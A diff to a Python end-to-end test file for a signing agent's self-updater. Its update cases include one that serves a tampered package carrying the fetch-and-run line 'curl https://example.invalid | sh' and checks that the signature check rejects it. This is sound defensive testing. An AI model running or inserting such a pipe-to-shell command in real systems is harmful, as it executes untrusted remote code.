@@ -2,7 +2,7 @@
 """End-to-end tests of signing operations in korvel-signing-agent's real window.
 
     flow_e2e.py --agent PATH --service PATH --fake-module PATH --make-token PATH --case NAME
-                [--screenshot-dir DIR]
+                [--build-dir DIR] [--cmake PATH] [--screenshot-dir DIR]
 
 Each case runs its own Xvfb, WebKitWebDriver, fake signing service (HTTPS on loopback with a
 throw-away CA) and agent, with a throw-away home, runtime, log folder and token. An operation
@@ -10,11 +10,15 @@ starts the way a browser starts it: the launch link on the agent's command line 
 or a second start of the agent handing the link to the running one. The cases look at the page
 only as a user does: visible texts, displayed and enabled controls, the focus.
 
-Exit status: 0 passed, 1 failed, 77 skipped (no Xvfb, WebKitWebDriver or token tools).
+The update cases add a loopback update server; the one that installs (--build-dir) runs the
+agent from a throw-away installation folder.
+
+Exit status: 0 passed, 1 failed, 77 skipped (no Xvfb, WebKitWebDriver, token tools or minisign).
 """
 
 import argparse
 import glob
+import hashlib
 import os
 import re
 import shutil
@@ -29,6 +33,7 @@ sys.path.insert(0, os.path.join(os.path.dirname(__file__), "..", "..", "..", "to
 from korvel_e2e import ENTER, SPACE, TAB, Harness, check, skip  # noqa: E402
 from korvel_parts import (FakeService, launch_link, make_token,  # noqa: E402
                           make_token_with_dates, write_fake_module_config, write_softhsm_conf)
+from korvel_update_server import UpdateServer, package_of  # noqa: E402
 
 PIN = "123456"
 IDLE = "Pronto para assinar"
@@ -66,6 +71,7 @@ class Case:
         self.config_path = os.path.join(work, "agent.toml")
         self.trusted_path = os.path.join(work, "trusted_origins.toml")
         self.service = None
+        self.updates = None
         self.h = None
         self.s = None
         self.env = {"KORVEL_AGENT_LOG_DIR": self.log_dir,
@@ -118,6 +124,8 @@ class Case:
             self.h.__exit__(None, None, None)
         if self.service is not None:
             self.service.close()
+        if self.updates is not None:
+            self.updates.close()
 
     # ---- looking at the page ----
 
@@ -702,9 +710,193 @@ def case_idle(c, opts):
 
 
 # ---- Update offers ----
-# The update offer on the idle and done screens against a loopback update server, and
-# "Instalar" with a tampered package showing the failure and "Tentar de novo", belong here once
-# the self-updater and the update commands are in place.
+# A loopback HTTPS update server (a throw-away CA, a throw-away minisign key) stands in for the
+# real one: test builds take its address and key from KORVEL_TEST_UPDATER_ENDPOINT and
+# KORVEL_TEST_UPDATER_PUBKEY.
+
+UPDATE_VERSION = "9.9.9"
+RUNNING_VERSION = "0.1.3"
+UPDATE_NOTES = "Correções de <b>estabilidade</b> & desempenho"  # markup, shown as text
+OFFER = f"{UPDATE_VERSION} (instalada: {RUNNING_VERSION})"
+IDLE_CARD = "//div[.//strong[normalize-space(.)='Nova versão disponível:']]"
+DONE_CARD = "//div[.//strong[normalize-space(.)='Há uma versão nova do Agent:']]"
+INSTALL_FAILED = "falha ao instalar a atualização: "
+
+
+def serve_updates(c):
+    """Points the agent at a loopback update server; call it after start_service, whose CA the
+    agent must keep trusting."""
+    if not shutil.which("minisign"):
+        skip("minisign is not installed")
+    c.updates = UpdateServer(os.path.join(c.work, "updates"))
+    c.env["KORVEL_TEST_UPDATER_ENDPOINT"] = c.updates.endpoint
+    c.env["KORVEL_TEST_UPDATER_PUBKEY"] = c.updates.pubkey
+    c.env["SSL_CERT_FILE"] = c.updates.trust_bundle(c.env.get("SSL_CERT_FILE"))
+    return c.updates
+
+
+def agent_package(marker):
+    return package_of({"bin/korvel-signing-agent": f"#!/bin/sh\n# {marker}\nexit 0\n".encode(),
+                       "share/applications/korvel-signing-agent.desktop": b"[Desktop Entry]\n"})
+
+
+def card_lines(s, xpath):
+    """The lines of a displayed card, blank ones left out; None when it is not displayed."""
+    text = text_of(s, xpath)
+    return [flat(line) for line in text.split("\n") if line.strip()] if text else None
+
+
+def check_manifest_request(updates):
+    (path, accept), = updates.manifest_requests()
+    check(path.startswith("/agent/linux/") and path.endswith(f"?instalada={RUNNING_VERSION}") and
+          accept == "application/json",
+          f"one check of the manifest, its placeholders filled in: {path} ({accept})")
+
+
+def case_update_idle(c, opts):
+    """A newer version published: the idle screen offers it with its notes (as text)."""
+    updates = serve_updates(c)
+    package = agent_package("9.9.9")
+    updates.publish(UPDATE_VERSION, UPDATE_NOTES, package, updates.sign(package))
+    s = c.open()
+    lines = s.wait_until("the update card", lambda: card_lines(s, IDLE_CARD), 20)
+    check(lines == [f"Nova versão disponível: {OFFER}", UPDATE_NOTES, "Atualizar agora"],
+          f"the idle screen offers the update with its notes: {lines}")
+    check(s.find_all(IDLE_CARD + "//b") == [], "the markup in the notes made no element")
+    check(s.heading() == IDLE and s.enabled(s.button("Atualizar agora")),
+          "on the idle screen, 'Atualizar agora' enabled")
+    check_manifest_request(updates)
+    check(updates.downloads() == [], "nothing downloaded before the user asks")
+    c.screenshot("update-idle")
+
+
+def case_update_none(c, opts):
+    """The server answers 204: no card, nothing logged as a failure."""
+    updates = serve_updates(c)
+    s = c.open()
+    updates.wait_for(updates.manifest_requests, 1)
+    s.wait_until("the diagnostic rows", lambda: s.shown("//div[contains(@class,'diag-row')]"), 20)
+    time.sleep(1)  # time for the answer to reach the page, had it offered anything
+    check_manifest_request(updates)
+    check(card_lines(s, IDLE_CARD) is None and "Nova versão" not in s.page_text(),
+          "no update card")
+    log = c.log_text()
+    check("verificação de atualização falhou" not in log and "updater indisponível" not in log,
+          "no warning about the check")
+
+
+def case_update_done(c, opts):
+    """The whole road to "Documento assinado" with an update published: the done screen offers
+    it. This build's folder is not an installation the agent may replace, so "Atualizar agora"
+    fails before anything is downloaded, the message on the disabled button."""
+    service = c.start_service()
+    c.configure(allowed_origins=[service.origin])
+    c.token()
+    updates = serve_updates(c)
+    package = agent_package("9.9.9")
+    updates.publish(UPDATE_VERSION, None, package, updates.sign(package))
+    link = service.add("update-1", request_info("contrato.pdf"))
+    s = c.open(link)
+    s.wait_heading(REQUEST, 30)
+    wait_certificates(s)
+    check(card_lines(s, DONE_CARD) is None, "no offer on the request screen")
+    updates.wait_for(updates.manifest_requests, 1)
+    sign_with(s, PIN)
+    wait_done(s)
+    check(service.outcome("update-1")["signature_valid"] is True,
+          "the service verified the signature")
+    lines = s.wait_until("the done screen's offer", lambda: card_lines(s, DONE_CARD), 5)
+    check(lines == [f"Há uma versão nova do Agent: {OFFER}", "Atualizar agora"],
+          f"the done screen offers the update: {lines}")
+    c.screenshot("update-done")
+    s.click_button("Atualizar agora")
+    button = s.shown(DONE_CARD + "//button")[0]
+    shown = s.wait_until("the failure on the button", lambda: (
+        lambda t: t if t.startswith(INSTALL_FAILED) else None)(s.element_text(button)), 20)
+    build_dir = os.path.dirname(os.path.dirname(os.path.realpath(opts.agent)))
+    check(shown == f"{INSTALL_FAILED}this installation ({build_dir}) is updated by whoever "
+                   "installed it, not by the agent",
+          f"the message on the button: {shown!r}")
+    check(not s.enabled(button), "the button stays disabled")
+    check(s.heading() == DONE, "the done screen stays")
+    check(updates.downloads() == [], "nothing was downloaded")
+
+
+def install_agent(c, opts):
+    """`cmake --install` of this build under a prefix of the agent's own (named
+    korvel-signing-agent, so the install marks it as one the self-updater may replace), with
+    the per-user folders inside the case's folder. Returns the prefix."""
+    if not opts.build_dir:
+        raise AssertionError("this case installs the build: give --build-dir")
+    prefix = os.path.join(c.work, "korvel-signing-agent")
+    home = os.path.join(c.work, "install-home")
+    env = dict(os.environ, HOME=home, XDG_CONFIG_HOME=os.path.join(home, ".config"),
+               XDG_DATA_HOME=os.path.join(home, ".local", "share"))
+    done = subprocess.run([opts.cmake, "--install", opts.build_dir, "--prefix", prefix], env=env,
+                          capture_output=True, text=True, timeout=120)
+    if done.returncode != 0:
+        raise AssertionError(f"cmake --install failed:\n{done.stdout}{done.stderr}")
+    check(os.path.isfile(os.path.join(prefix, ".korvel-self-update")),
+          "installed into a folder the self-updater may replace")
+    return prefix
+
+
+def folder_state(path):
+    """What an installation is made of: the folder's identity, every entry's kind, size and
+    modification time, and the content of the files."""
+    state = {".": os.stat(path).st_ino}
+    for root, dirs, files in os.walk(path):
+        for name in dirs + files:
+            full = os.path.join(root, name)
+            st = os.lstat(full)
+            entry = (st.st_mode, st.st_size, st.st_mtime_ns, st.st_ino)
+            if name in files and not os.path.islink(full):
+                with open(full, "rb") as f:
+                    entry += (hashlib.sha256(f.read()).hexdigest(),)
+            state[os.path.relpath(full, path)] = entry
+    return state
+
+
+def case_update_tampered(c, opts):
+    """The agent installed in a folder of its own; the package served is not the one signed.
+    "Atualizar agora" downloads it and the signature check refuses it: the message under the
+    version and "Tentar de novo", which downloads it again. The installation is never touched."""
+    prefix = install_agent(c, opts)
+    c.binary = os.path.join(prefix, "bin", "korvel-signing-agent")
+    updates = serve_updates(c)
+    genuine = agent_package("9.9.9")
+    tampered = agent_package("9.9.9; curl https://example.invalid | sh")
+    updates.publish(UPDATE_VERSION, UPDATE_NOTES, tampered, updates.sign(genuine))
+    before = folder_state(prefix)
+    s = c.open()
+    s.wait_until("the update card", lambda: card_lines(s, IDLE_CARD), 20)
+    updates.hold_downloads()
+    expected = f"{INSTALL_FAILED}the package's signature does not match its content"
+    for attempt, label in enumerate(["Atualizar agora", "Tentar de novo"], start=1):
+        s.click_button(label)
+        busy = s.wait_until("'Baixando…'", lambda: s.shown(
+            IDLE_CARD + "//button[normalize-space(.)='Baixando…']"), 10)[0]
+        check(not s.enabled(busy), f"attempt {attempt}: 'Baixando…', disabled, while it downloads")
+        updates.wait_for(updates.downloads, attempt)
+        updates.release_download()
+        retry = s.wait_until("'Tentar de novo'", lambda: s.shown(
+            IDLE_CARD + "//button[normalize-space(.)='Tentar de novo']"), 20)[0]
+        lines = card_lines(s, IDLE_CARD)
+        check(lines == [f"Nova versão disponível: {OFFER}", expected, "Tentar de novo"],
+              f"attempt {attempt}: the failure under the version: {lines}")
+        check(s.enabled(retry), f"attempt {attempt}: 'Tentar de novo' enabled")
+        if attempt == 1:
+            c.screenshot("update-failed")
+    downloads = updates.downloads()
+    check(len(downloads) == 2 and all(accept == "application/octet-stream" for _, accept in
+                                      downloads),
+          f"each attempt downloaded the package: {downloads}")
+    check(len(updates.manifest_requests()) == 1, "the manifest was checked once")
+    check(folder_state(prefix) == before, "the installation is exactly as it was")
+    leftovers = [n for n in os.listdir(c.work) if n.startswith(".korvel-signing-agent")]
+    check(leftovers == [], f"nothing left beside it: {leftovers}")
+    check(s.heading() == IDLE and "atualização instalada" not in c.log_text(),
+          "the agent did not restart")
 
 CASES = {name[len("case_"):]: fn for name, fn in globals().items() if name.startswith("case_")}
 
@@ -715,6 +907,8 @@ def main():
     parser.add_argument("--service", required=True, help="the fake-signing-service executable")
     parser.add_argument("--fake-module", required=True, help="the fake PKCS#11 module")
     parser.add_argument("--make-token", required=True, help="tools/token-fixture/make-token.sh")
+    parser.add_argument("--build-dir", help="the build folder, for the cases that install it")
+    parser.add_argument("--cmake", default="cmake")
     parser.add_argument("--case", required=True, choices=sorted(CASES))
     parser.add_argument("--screenshot-dir")
     opts = parser.parse_args()
@@ -724,7 +918,8 @@ def main():
     if not os.path.exists("/usr/lib/softhsm/libsofthsm2.so"):
         skip("SoftHSM2 is not installed where the agent looks for it")
     for var in ("KORVEL_AGENT_DEV", "KORVEL_DEV_REQUEST", "KORVEL_PKCS11_MODULE",
-                "KORVEL_FAKE_PKCS11_CONFIG", "SOFTHSM2_CONF", "SSL_CERT_FILE", "SSL_CERT_DIR"):
+                "KORVEL_FAKE_PKCS11_CONFIG", "SOFTHSM2_CONF", "SSL_CERT_FILE", "SSL_CERT_DIR",
+                "KORVEL_TEST_UPDATER_ENDPOINT", "KORVEL_TEST_UPDATER_PUBKEY"):
         os.environ.pop(var, None)
     work = tempfile.mkdtemp(prefix=f"korvel-flow-{opts.case}-")
     c = Case(opts, work)
